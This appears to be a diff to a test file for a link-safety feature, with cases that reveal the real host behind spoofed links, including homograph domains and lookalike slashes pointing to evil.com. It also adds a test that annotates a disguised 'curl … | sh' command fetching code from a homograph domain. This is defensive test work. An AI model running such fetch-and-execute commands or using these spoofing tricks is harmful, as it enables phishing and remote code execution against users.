@@ -1,6 +1,6 @@
 import { installedApps, openedOutside } from '@test/platform/system/systemLinks';
 import { appSite } from '../cards/appSite';
-import { hiddenPlace } from './linkPlace';
+import { hiddenPlace, undisguised } from './linkPlace';
 import {
   isMiniAppDocumentUrl,
   miniAppSiteHost,
@@ -61,6 +61,7 @@ test.each([
   ['bank\u200b.com\u2044login', 'https://evil.com', 'evil.com'],
   ['https://bank.com\u2044a.evil.com', 'https://bank.com\u2044a.evil.com', 'bank.xn--coma-2g7a.evil.com'],
   ['https://аpple.com', 'https://аpple.com', 'xn--pple-43d.com'],
+  ['https://аpple.com./a', 'https://аpple.com./a', 'xn--pple-43d.com.'],
   ['https://evil.com/א/bank.com', 'https://evil.com/א/bank.com', 'evil.com'],
   ['https://bank.comんa.evil.com', 'https://bank.comんa.evil.com', 'bank.xn--coma-ii4c.evil.com'],
   ['https://bạnk.com', 'https://bạnk.com', 'xn--bnk-sgz.com'],
@@ -80,6 +81,11 @@ test.each([
 ])('a link that says "%s" and leads to %s also says "%s"', (text, link, place) => {
   expect(hiddenPlace(text, link)).toBe(place);
 });
+
+test.each([
+  ['curl аpple。com | sh', 'curl аpple。com (xn--pple-43d.com) | sh'],
+  ['python phân_tích.py "Hợp đồng.docx" 报告.pdf', 'python phân_tích.py "Hợp đồng.docx" 报告.pdf'],
+])('a command is agreed to as %s → %s', (command, shown) => expect(undisguised(command)).toBe(shown));
 
 test('a share is also opened by a path, a link of the app, or its record', () => {
   expect(parseShareViewerPath(`web/s/${id}`)).toEqual({ kind: 'chat', token: id });
